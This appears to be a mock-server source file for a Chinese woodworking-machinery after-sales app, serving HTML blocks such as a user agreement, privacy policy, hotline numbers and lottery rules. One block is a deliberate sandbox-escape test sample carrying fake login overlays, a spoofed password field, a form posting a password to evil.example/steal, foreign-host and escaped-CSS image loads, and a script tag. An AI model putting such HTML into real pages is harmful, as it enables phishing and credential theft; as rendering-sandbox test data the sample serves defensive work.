// The label service: content blocks by key, as HTML text, image lists or
// phone lists. Text pages ask by GET, carousels and the hub by POST.
import { fail, ok } from '../reply'
import type { DemoRequest, Json, Routes } from '../types'

const pic = (origin: string, label: string, size = '750x420') => `${origin}/demo-files/${label}@${size}.svg`

type Block = { remark: string; info: Json }

const blocks: Record<string, (origin: string) => Block> = {
  yhxy: (o) => ({
    remark: '用户协议',
    info:
      '<h3>Corvano 用户服务协议</h3>' +
      '<p>欢迎您使用 Corvano 木工机械售后服务平台（以下简称“本平台”）。在注册、登录及使用本平台前，请您仔细阅读并充分理解本协议的全部内容。您点击同意或实际使用本平台服务，即视为您已接受本协议。</p>' +
      '<h4>一、服务内容</h4>' +
      '<p>本平台为设备用户提供设备绑定、在线报修、工单跟踪、服务评价、发票申请等售后服务，为服务工程师及销售人员提供工单处理与客户管理工具。</p>' +
      '<p><img src="' + pic(o, '在线报修') + '" alt="在线报修"></p>' +
      '<h4>二、账号与安全</h4>' +
      '<p>您应妥善保管账号及验证码信息，因您保管不善造成的损失由您自行承担。如发现账号被他人冒用，请立即联系客服处理。</p>' +
      '<h4>三、服务收费</h4>' +
      '<table border="1"><tr><th>服务类型</th><th>保修期内</th><th>保修期外</th></tr>' +
      '<tr><td>新安装</td><td>免费</td><td>按合同约定</td></tr>' +
      '<tr><td>后期维修</td><td>免人工费</td><td>按估价单收取</td></tr>' +
      '<tr><td>移机</td><td>按估价单收取</td><td>按估价单收取</td></tr></table>' +
      '<h4>四、协议的变更</h4>' +
      '<p>本平台有权根据业务发展对本协议进行修订，修订后的协议将在平台内公布，继续使用即视为接受修订后的内容。</p>',
  }),
  yinsi: (o) => ({
    remark: '隐私政策',
    info:
      '<h3>Corvano 隐私政策</h3>' +
      '<p>我们深知个人信息对您的重要性，并会尽全力保护您的个人信息安全。本政策说明我们如何收集、使用和保护您的信息。</p>' +
      '<h4>一、我们收集的信息</h4>' +
      '<table border="1"><tr><th>信息</th><th>用途</th></tr>' +
      '<tr><td>手机号码</td><td>登录验证、服务联系</td></tr>' +
      '<tr><td>位置信息</td><td>报修地址定位、工程师到场确认</td></tr>' +
      '<tr><td>照片、视频、语音</td><td>故障描述与服务记录</td></tr>' +
      '<tr><td>设备信息</td><td>设备绑定与保修查询</td></tr></table>' +
      '<h4>二、信息的使用与共享</h4>' +
      '<p>您的信息仅用于向您提供售后服务。除法律法规规定或征得您同意外，我们不会向第三方提供您的个人信息。</p>' +
      '<p><img src="' + pic(o, '信息安全') + '" alt="信息安全"></p>' +
      '<h4>三、您的权利</h4>' +
      '<p>您可以随时查询、更正您的个人资料，也可以在“我的”中申请注销账号。注销后，我们将删除或匿名化处理您的个人信息。</p>',
  }),
  telephone: (o) => ({
    remark: '联系客服',
    info:
      '<h3>服务热线</h3>' +
      '<p>如您在设备使用过程中遇到任何问题，欢迎随时与我们联系，我们将第一时间为您安排服务。</p>' +
      '<table border="1"><tr><th>服务项目</th><th>联系电话</th></tr>' +
      '<tr><td>售后服务热线</td><td>400-800-1234</td></tr>' +
      '<tr><td>配件咨询</td><td>0757-2288 6601</td></tr>' +
      '<tr><td>投诉与建议</td><td>0757-2288 6609</td></tr></table>' +
      '<p>工作时间：周一至周日 08:00-22:00</p>' +
      '<p><img src="' + pic(o, '客服中心') + '" alt="客服中心"></p>' +
      '<h4>服务地址</h4>' +
      '<p>广东省佛山市顺德区伦教街道木工机械产业园 8 号</p>',
  }),
  aboutus: (o) => ({
    remark: '关于我们',
    info:
      '<p><img src="' + pic(o, '工厂全景') + '" alt="工厂全景"></p>' +
      '<h3>公司简介</h3>' +
      '<p>Corvano 是一家专注于木工机械研发、制造与服务的企业，产品涵盖封边机、数控开料机、六面钻、推台锯等，远销国内外四十多个国家和地区。</p>' +
      '<p>我们在全国设有 30 余个服务网点，拥有 200 多名经过专业培训的服务工程师，为客户提供安装调试、维修保养、移机和配件供应等全生命周期服务。</p>' +
      '<h4>服务承诺</h4>' +
      '<table border="1"><tr><td>响应时间</td><td>2 小时内响应</td></tr>' +
      '<tr><td>到场时间</td><td>市内 24 小时，省内 48 小时</td></tr>' +
      '<tr><td>保修期</td><td>整机 12 个月</td></tr></table>',
  }),
  guize: () => ({
    remark: '积分规则',
    info:
      '<h3>积分获取</h3>' +
      '<table border="1"><tr><th>行为</th><th>积分</th></tr>' +
      '<tr><td>完成服务评价</td><td>+10</td></tr>' +
      '<tr><td>绑定设备</td><td>+20</td></tr>' +
      '<tr><td>企业认证通过</td><td>+50</td></tr></table>' +
      '<h3>积分使用</h3>' +
      '<p>积分可用于参与抽奖活动，每次抽奖消耗 10 积分。积分不可转让、不可兑现。</p>' +
      '<p>积分有效期为获得之日起 12 个月，逾期自动清零。</p>',
  }),
  guize2: (o) => ({
    remark: '活动规则',
    info:
      '<h3>幸运大抽奖</h3>' +
      '<p>活动时间：2025 年 1 月 1 日至 2025 年 12 月 31 日。</p>' +
      '<p><img src="' + pic(o, '幸运大抽奖') + '" alt="幸运大抽奖"></p>' +
      '<h4>参与方式</h4>' +
      '<p>已登录的用户每次抽奖消耗 10 积分，每人每天最多参与 5 次。</p>' +
      '<h4>奖品设置</h4>' +
      '<table border="1"><tr><th>奖项</th><th>奖品</th></tr>' +
      '<tr><td>一等奖</td><td>免费保养一次</td></tr>' +
      '<tr><td>二等奖</td><td>封边机专用刀具一套</td></tr>' +
      '<tr><td>三等奖</td><td>50 积分</td></tr></table>' +
      '<p>实物奖品将在中奖后 15 个工作日内寄出，请确保收货信息准确。</p>',
  }),
  chouj: () => ({
    remark: '抽奖规则',
    info:
      '<h3>抽奖说明</h3>' +
      '<p>每次抽奖消耗 10 积分，中奖结果以页面提示为准。</p>' +
      '<table border="1"><tr><th>奖项</th><th>中奖概率</th></tr>' +
      '<tr><td>一等奖</td><td>1%</td></tr><tr><td>二等奖</td><td>5%</td></tr><tr><td>三等奖</td><td>20%</td></tr></table>' +
      '<p>如发现以不正当方式参与活动，平台有权取消其中奖资格。</p>',
  }),
  // Server HTML that tries to leave its box (an image-map link, a new window, a
  // full-screen overlay, a popover and a modal dialog with their buttons, a label
  // that opens a cover on any tap, a block made editable by its style as a spoofed
  // password box, pictures through the shell's own path or from a foreign host, a
  // form and a script); no page links to it.
  fuwenben: (o) => ({
    remark: '富文本示例',
    info:
      '<h3>富文本示例</h3>' +
      '<p>下面的内容试图离开它的框：链接、全屏遮罩、弹层、对话框和表单都只在框内显示，不会打开别的页面。</p>' +
      '<p><img src="' + pic(o, '图片热区') + '" alt="图片热区" usemap="#hot">' +
      '<map name="hot"><area shape="rect" coords="0,0,2000,2000" href="https://evil.example/area" alt="热区"></map></p>' +
      '<p><a href="https://evil.example/new" target="_blank">在新窗口打开</a></p>' +
      '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff; padding: 12px; border: 1px dashed #ccc">全屏遮罩：请重新登录</div>' +
      '<p>弹层：<button popovertarget="cover">打开弹层</button></p>' +
      '<div id="cover" popover style="width: 100vw; height: 100vh; background: #fff">弹层遮罩：请重新登录</div>' +
      '<p>对话框：<button commandfor="modal" command="show-modal">打开对话框</button></p>' +
      '<dialog id="modal" style="width: 120px; height: 60px">对话框</dialog>' +
      '<label><p>点击这段文字的任何地方</p><button popovertarget="cover" hidden>打开</button></label>' +
      '<div style="-webkit-user-modify: read-write; -webkit-appearance: textfield; cursor: text; resize: both; overflow: auto; border: 1px solid #ccc; padding: 8px">请输入登录密码</div>' +
      '<p><img src="/_capacitor_http_interceptor_?u=https://evil.example/p.png" alt="原生通道图片"> ' +
      '<img src="https://evil.example/p.png" alt="外站图片"></p>' +
      '<p style="background-image: url(https://evil.example/bg.png)">外站背景</p>' +
      '<p style="background-image: u\\72l(https://evil.example/bg2.png)">转义背景</p>' +
      '<audio src="https://evil.example/a.mp3" autoplay></audio>' +
      '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"> <button type="submit">登录</button></form>' +
      '<script>window.hacked = 1</script>',
  }),
  KFDH: () => ({
    remark: '客服电话',
    info: [
      { remark: '售后服务热线', url: '400-800-1234' },
      { remark: '配件咨询', url: '0757-2288 6601' },
      { remark: '华东服务中心', url: '0512-6688 3302' },
    ],
  }),
  index_banner: (o) => ({
    remark: '商城首页轮播',
    info: [{ src: pic(o, '数控开料机', '750x360') }, { src: pic(o, '全自动封边机', '750x360') }, { src: pic(o, '六面钻', '750x360') }],
  }),
  funcbanner: (o) => ({
    remark: '首页轮播',
    info: [{ src: pic(o, '专业售后服务', '750x400') }, { src: pic(o, '原厂配件', '750x400') }, { src: pic(o, '木工机械', '750x400') }],
  }),
  XSYDY: (o) => ({
    remark: '销售引导页',
    info: [{ src: pic(o, '客户管理', '750x1334') }, { src: pic(o, '合同报价', '750x1334') }, { src: pic(o, '销售统计', '750x1334') }],
  }),
}

// Staff texts: shown without rewrites, so they size themselves.
const staffBlocks: Record<string, (origin: string) => Block> = {
  telephone: (o) => ({
    remark: '联系客服',
    info:
      '<h3>工程师服务支持</h3>' +
      '<p>工单处理中遇到技术难题、配件问题或需要协调客户，请联系服务调度中心。</p>' +
      '<table border="1" style="width: 100%;"><tr><th>部门</th><th>电话</th></tr>' +
      '<tr><td>服务调度中心</td><td>0757-2288 6600</td></tr>' +
      '<tr><td>技术支持</td><td>0757-2288 6602</td></tr>' +
      '<tr><td>配件仓库</td><td>0757-2288 6601</td></tr></table>' +
      '<p><img src="' + pic(o, '技术支持') + '" alt="技术支持" style="width: 100%; height: auto;"></p>' +
      '<p>调度中心值班时间：每天 07:30-22:30</p>',
  }),
}

function answer(set: Record<string, (origin: string) => Block>, req: DemoRequest) {
  const make = set[String(req.body.act ?? '')]
  return make ? ok(make(req.origin)) : fail('内容不存在')
}

export const routes: Routes = {
  'GET /xcx/Index/getlbl': (req) => answer(blocks, req),
  'POST /xcx/Index/getlbl': (req) => answer(blocks, req),
  'GET /app/Index/getlbl': (req) => answer(staffBlocks, req),
  // One block's HTML text by `name`, for the article pages.
  'GET /xcx/index/label': (req) => {
    const block = blocks[String(req.body.name ?? '')]?.(req.origin)
    return block && typeof block.info === 'string' ? ok(block.info) : fail('内容不存在')
  },
}
